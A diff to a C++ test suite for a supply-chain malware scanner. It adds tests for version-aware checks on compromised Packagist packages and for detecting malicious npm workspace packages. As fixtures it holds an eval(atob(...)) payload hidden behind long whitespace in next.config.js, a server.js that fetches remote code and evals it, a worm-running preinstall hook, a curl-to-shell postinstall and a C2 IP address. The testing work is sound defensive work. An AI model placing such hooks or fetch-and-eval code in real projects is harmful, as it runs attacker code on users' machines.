@@ -649,10 +649,173 @@ TEST_F(RulesManifestTest, ComposerPackages) {
             "Compromised Packagist package: " + std::string(kPackagistBranches) + " dev-main");
   EXPECT_EQ(got[1]->Title, "Compromised Packagist package in composer.json: zq-vendor/bad-lib");
   EXPECT_EQ(got[2]->Title, "Compromised Packagist package in composer.lock: zq-vendor/bad-lib");
-  EXPECT_EQ(got[1]->Details, "Shares C2 166.88.54.158 with PolinRider infrastructure.");
+  EXPECT_EQ(got[1]->Details,
+            "Listed as compromised with no clean release named: every release counts as "
+            "poisoned.");
   EXPECT_EQ(got[1]->Remediation,
             "Remove zq-vendor/bad-lib; composer clear-cache; rotate any secrets the project "
             "holds.");
+}
+
+// A package listed by name and with its poisoned releases is judged by the release the project
+// locks or requires: a clean release is at most the HIGH finding, a poisoned one CRITICAL; only
+// a package listed without releases is CRITICAL at any release. Details name what the indicator
+// file lists of the package, and its campaign.
+TEST_F(RulesManifestTest, ComposerReleasesDecide) {
+  base::json::Json j = {
+      {"version", "1"},
+      {"literal_signatures", {kSig1}},
+      {"marker_regexes", {kMarkerRegex}},
+      {"config_files", {"next.config.js"}},
+      {"compromised_packagist", {"zq-lang/lang", "zq-vendor/nova", "zq-lang/actions"}},
+      {"compromised_packagist_versions",
+       {{"zq-lang/lang", {"15.29.5"}}, {"zq-vendor/nova", {"dev-main", "dev-nova5"}}}},
+      {"campaigns", {{"zq-lang compromise", {"zq-lang/lang", "zq-lang/actions"}}}},
+  };
+  auto parsed = iocs::Parse(base::json::Dump(j), "test");
+  ASSERT_TRUE(parsed.has_value()) << parsed.error().message;
+  iocs_ = *parsed;
+  Repo r = Make();
+  auto lock_of = [](std::string_view name, std::string_view version) {
+    return fmt::format(R"({{"packages": [{{"name": "{}", "version": "{}"}}]}})", name, version);
+  };
+  struct Case {
+    std::string name;
+    std::string json;
+    std::string lock;               // "": absent
+    std::vector<std::string> want;  // "SEVERITY title @file"
+  };
+  const std::vector<Case> cases = {
+      {"poisoned release locked",
+       R"({"require": {"zq-lang/lang": "^15.29"}})",
+       lock_of("zq-lang/lang", "15.29.5"),
+       {"CRITICAL Compromised Packagist package: zq-lang/lang 15.29.5 @composer.lock"}},
+      {"clean release locked",
+       R"({"require": {"zq-lang/lang": "^12.24"}})",
+       lock_of("zq-lang/lang", "12.24.3"),
+       {"HIGH Package with compromised branches: zq-lang/lang 12.24.3 @composer.lock"}},
+      {"poisoned branch required",
+       R"({"require": {"zq-vendor/nova": "dev-main"}})",
+       "",
+       {"CRITICAL Compromised Packagist package: zq-vendor/nova dev-main @composer.json"}},
+      {"stable tag required",
+       R"({"require": {"zq-vendor/nova": "^2.1"}})",
+       "",
+       {"HIGH Package with compromised branches: zq-vendor/nova ^2.1 @composer.json"}},
+      {"lock that does not decode",
+       R"({"require": {"zq-vendor/nova": "^2.1"}})",
+       "zq-vendor/nova 2.1.0, not JSON",
+       {"HIGH Package with compromised branches: zq-vendor/nova ^2.1 @composer.json",
+        "HIGH Package with compromised branches in composer.lock: zq-vendor/nova @composer.lock"}},
+      {"listed without releases",
+       R"({"require": {"zq-lang/actions": "^1.0"}})",
+       lock_of("zq-lang/actions", "1.0.0"),
+       {"CRITICAL Compromised Packagist package in composer.json: zq-lang/actions @composer.json",
+        "CRITICAL Compromised Packagist package in composer.lock: zq-lang/actions @composer.lock"}},
+      {"named, not required",
+       R"({"require": {"php": ">=8"}, "conflict": {"zq-lang/lang": "15.29.5"}})",
+       lock_of("laravel/framework", "11.0.0"),
+       {}},
+  };
+  for (const auto& c : cases) {
+    (void)base::fs::Remove(P("composer.lock"));
+    Write("composer.json", c.json);
+    if (!c.lock.empty()) Write("composer.lock", c.lock);
+    const auto got = r.CheckComposer(root_);
+    std::vector<std::string> seen;
+    for (const auto& f : got) {
+      seen.push_back(Summary({f})[0] + " @" + base::filepath::Base(f->Path));
+      EXPECT_THAT(f->Details, ::testing::Not(HasSubstr("C2"))) << c.name;
+      const bool lang = f->Title.find("zq-lang/") != std::string::npos;
+      EXPECT_EQ(f->Meta.Campaign, lang ? "zq-lang compromise" : "") << c.name;
+    }
+    EXPECT_THAT(seen, ElementsAreArray(c.want)) << c.name;
+  }
+  Write("composer.json", R"({"require": {"zq-lang/lang": "12.24.3"}})");
+  (void)base::fs::Remove(P("composer.lock"));
+  const auto got = r.CheckComposer(root_);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0]->Details, "Poisoned versions/branches: 15.29.5");
+}
+
+// npm runs a workspace package's install scripts on install at the root, and its code runs as
+// the root's does: a package below the scanned folder gets the package rules the root gets,
+// found the same whether the folder is scanned by itself or found by discovery.
+TEST_F(RulesManifestTest, WorkspacePackagesArePackages) {
+  const std::string hidden_eval = "module.exports = { reactStrictMode: true };" +
+                                  std::string(60, ' ') + "eval(atob(\"" + std::string(360, 'Q') +
+                                  "\"));\n";
+  const struct {
+    const char* name;
+    std::string scripts;                                     // the package's "scripts" object
+    std::vector<std::pair<std::string, std::string>> files;  // below the package
+    Severity worst;  // of the findings of WARNING and above; INFO for none
+  } cases[] = {
+      {"entry hook",
+       "{}",
+       {{"server.js",
+         "const x = 1;\nfetch(atob(process.env.API_BASE)).then((r) => r.text()).then((c) => "
+         "eval(c));\n"}},
+       Severity::kCritical},
+      {"worm file run by preinstall",
+       fmt::format(R"({{"preinstall": "node {}"}})", kWormFile),
+       {{std::string(kWormFile), "console.log(1);\n"}},
+       Severity::kCritical},
+      {"download-and-run postinstall",
+       fmt::format(R"({{"postinstall": "{}"}})", kCurlSh),
+       {},
+       Severity::kCritical},
+      {"config hiding code past the edge",
+       "{}",
+       {{"next.config.js", hidden_eval}},
+       Severity::kHigh},
+      {"a clean package",
+       R"({"build": "tsc", "test": "jest", "prepare": "tsc -p ."})",
+       {{"server.js", "const http = require('http');\nhttp.createServer().listen(3000);\n"},
+        {"next.config.js", "module.exports = { reactStrictMode: true };\n"}},
+       Severity::kInfo},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    std::vector<std::vector<std::string>> seen;
+    for (const std::string where : {"", "packages/api/"}) {
+      base::fs::TempDir tmp;
+      const std::string root = *base::fs::RealPath(tmp.path());
+      auto write = [&](const std::string& rel, const std::string& text) {
+        const std::string p = base::filepath::Join({root, rel});
+        ASSERT_TRUE(base::fs::MkdirAll(base::filepath::Dir(p)));
+        ASSERT_TRUE(base::fs::WriteFile(p, text));
+      };
+      const std::string scripts = fmt::format(R"("scripts": {})", c.scripts);
+      if (where.empty()) {
+        write("package.json", R"({"name": "mono", "workspaces": ["packages/*"], )" + scripts + "}");
+      } else {
+        write("package.json", R"({"name": "mono", "private": true, "workspaces": ["packages/*"]})");
+        write(where + "package.json", R"({"name": "api", )" + scripts + "}");
+        write("packages/web/package.json", R"({"name": "web", "scripts": {"build": "vite"}})");
+      }
+      for (const auto& [rel, text] : c.files) write(where + rel, text);
+      for (const bool discovered : {false, true}) {
+        Repo r = Make(root);
+        const findings::Findings got =
+            discovered ? r.ScanAll(std::nullopt, std::nullopt).Findings : r.ScanRepo(root, false);
+        std::vector<std::string> strong;
+        Severity worst = Severity::kInfo;  // of WARNING and above
+        for (const auto& f : got) {
+          if (f->Severity >= Severity::kWarning) worst = std::max(worst, f->Severity);
+          if (f->Severity < Severity::kHigh) continue;
+          // Each finding is about the package's own files.
+          EXPECT_TRUE(f->Path.starts_with(base::filepath::Join({root, where}))) << f->Path;
+          strong.push_back(std::string(findings::String(f->Severity)) + " " + f->Category + " " +
+                           base::filepath::Base(f->Path));
+        }
+        EXPECT_EQ(worst, c.worst) << where << (discovered ? " discovered" : "");
+        seen.push_back(strong);
+      }
+    }
+    // Below the root as at the root, and the same either way.
+    for (const auto& s : seen) EXPECT_EQ(s, seen.front());
+  }
 }
 
 TEST_F(RulesManifestTest, EnvFiles) {
